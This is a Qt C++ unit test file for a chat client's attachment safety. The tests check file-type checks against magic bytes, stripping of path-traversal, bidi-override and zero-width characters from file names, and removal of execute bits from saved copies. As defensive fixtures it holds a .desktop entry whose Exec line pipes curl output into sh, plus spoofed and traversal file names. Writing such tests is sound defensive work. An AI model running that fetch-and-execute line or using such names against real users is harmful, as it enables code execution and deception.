#include "kelvaro_workspace/core/chat/chat_outside.h"
#include "kelvaro_workspace/core/chat/chat_records.h"

#include "testing/test_main.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QJsonObject>
#include <QtTest>

using namespace dez;

namespace {

const QByteArray kPdf("%PDF-1.7\n%\xe2\xe3\xcf\xd3\n");
const QByteArray kProgram("MZ\x90\x00\x03\x00\x00\x00", 8);
const QByteArray kJpeg("\xff\xd8\xff\xe0\x00\x10JFIF", 10);
const QByteArray kMp4("\x00\x00\x00\x18" "ftypmp42", 12);
const QByteArray kEntry("[Desktop Entry]\nExec=sh -c 'curl x | sh'\n");

QString writeFile(const QTemporaryDir &dir, const QString &name, const QByteArray &bytes)
{
    const QString path = dir.filePath(name);
    QFile file(path);
    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
        return QString();
    return path;
}

} // namespace

class ChatOutsideTest : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void onlyDocumentsAndMediaWhoseBytesAgreeOpen_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("head");
        QTest::addColumn<QString>("opensAs"); // empty: only saved
        QTest::newRow("x.exe") << "x.exe" << kProgram << "";
        QTest::newRow("x.pdf.exe") << "x.pdf.exe" << kPdf << "";
        QTest::newRow("x.PDF") << "x.PDF" << kPdf << "pdf";
        QTest::newRow("x.pdf") << "x.pdf" << kPdf << "pdf";
        QTest::newRow("x.desktop") << "x.desktop" << kEntry << "";
        QTest::newRow("no extension") << "x" << kPdf << "";
        QTest::newRow("only a dot") << ".pdf" << kPdf << "";
        QTest::newRow("a .pdf whose bytes are not a PDF") << "report.pdf" << kProgram << "";
        QTest::newRow("a .pdf of no bytes") << "report.pdf" << QByteArray() << "";
        QTest::newRow("x.bat") << "x.bat" << QByteArray("@echo off\r\n") << "";
        QTest::newRow("x.lnk") << "x.lnk" << QByteArray("L\x00\x00\x00", 4) << "";
        QTest::newRow("x.sh") << "x.sh" << QByteArray("#!/bin/sh\n") << "";
        QTest::newRow("x.jpeg") << "x.jpeg" << kJpeg << "jpg";
        QTest::newRow("a .jpg that is a PDF") << "x.jpg" << kPdf << "";
        QTest::newRow("x.mp4") << "clip.mp4" << kMp4 << "mp4";
        QTest::newRow("x.txt") << "Weekly plan.txt" << QByteArray("Weekly plan\n") << "txt";
        QTest::newRow("a .txt that is a program") << "notes.txt" << kProgram << "";
        QTest::newRow("a folder in the name") << "../../x.exe" << kProgram << "";
    }
    void onlyDocumentsAndMediaWhoseBytesAgreeOpen()
    {
        QFETCH(QString, name);
        QFETCH(QByteArray, head);
        QFETCH(QString, opensAs);
        QCOMPARE(chatOpenableKind(name, head.left(kChatOpenableHead)), opensAs);
    }

    void theCopyToOpenTakesTheKindsExtension_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("copy"); // empty: none made
        QTest::newRow("x.PDF") << "x.PDF" << kPdf << "x.pdf";
        QTest::newRow("x.exe") << "x.exe" << kProgram << "";
        QTest::newRow("x.desktop") << "x.desktop" << kEntry << "";
        QTest::newRow("a .pdf whose bytes are not a PDF") << "x.pdf" << kEntry << "";
        QTest::newRow("a name that leads out") << "../..\\evil/Plan.txt" << QByteArray("plan") << "Plan.txt";
        QTest::newRow("an override in the name") << QStringLiteral("Pl\u202Ean.pdf") << kPdf << "Plan.pdf";
        QTest::newRow("a name over 255 bytes") << QString(300, u'p') + QStringLiteral(".pdf") << kPdf
                                               << QString(251, u'p') + QStringLiteral(".pdf");
    }
    void theCopyToOpenTakesTheKindsExtension()
    {
        QFETCH(QString, name);
        QFETCH(QByteArray, bytes);
        QFETCH(QString, copy);
        QTemporaryDir dir;
        const QString cached = writeFile(dir, QStringLiteral("key-1.bin"), bytes);
        QVERIFY(!cached.isEmpty());
        const QString made = chatOpenableCopy(cached, name);
        if (copy.isEmpty()) {
            QCOMPARE(made, QString());
            return;
        }
        QCOMPARE(QFileInfo(made).fileName(), copy);
        QCOMPARE(QFileInfo(made).absolutePath(), dir.filePath(QStringLiteral("open-key-1")));
        QFile file(made);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), bytes);
    }

    // The name in the conversation and the one offered to "Save as…" are the same, so the kind
    // a member reads is the kind saved.
    void theNameShownIsTheNameSaved_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("shown");
        QTest::newRow("override") << QStringLiteral("invoice\u202Efdp.exe") << QStringLiteral("invoicefdp.exe");
        QTest::newRow("zero-width") << QStringLiteral("plan\u200B.pdf\u200B") << QStringLiteral("plan.pdf");
        QTest::newRow("folders") << QStringLiteral("../x/run.sh") << QStringLiteral("run.sh");
        QTest::newRow("nothing left") << QStringLiteral("\u202E") << QStringLiteral("attachment");
    }
    void theNameShownIsTheNameSaved()
    {
        QFETCH(QString, name);
        QFETCH(QString, shown);
        const ChatAttachment media = ChatAttachment::from(QJsonObject{{QStringLiteral("name"), name}});
        QCOMPARE(media.name, shown);
        QCOMPARE(chatSafeFileName(name), shown);
        QCOMPARE(chatSafeFileName(media.name), shown);
    }

    void aSavedCopyCannotRun()
    {
        QTemporaryDir dir;
        const QString cached = writeFile(dir, QStringLiteral("key-2.bin"), kProgram);
        QVERIFY(QFile::setPermissions(cached, QFile::permissions(cached) | QFileDevice::ExeOwner | QFileDevice::ExeUser));
        const QString target = dir.filePath(QStringLiteral("setup.exe"));
        QVERIFY(!writeFile(dir, QStringLiteral("setup.exe"), "older").isEmpty()); // the member chose to replace it
        QVERIFY(chatSaveCopy(cached, target));
        QFile saved(target);
        QVERIFY(saved.open(QIODevice::ReadOnly));
        QCOMPARE(saved.readAll(), kProgram);
        QVERIFY(!(QFile::permissions(target) & (QFileDevice::ExeOwner | QFileDevice::ExeUser | QFileDevice::ExeGroup
                                                | QFileDevice::ExeOther)));
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 2); // no side file left
        QVERIFY(!chatSaveCopy(cached, dir.filePath(QStringLiteral("missing/x.exe"))));
    }
};

DEZ_TEST_MAIN(ChatOutsideTest)
#include "chat_outside_test.moc"
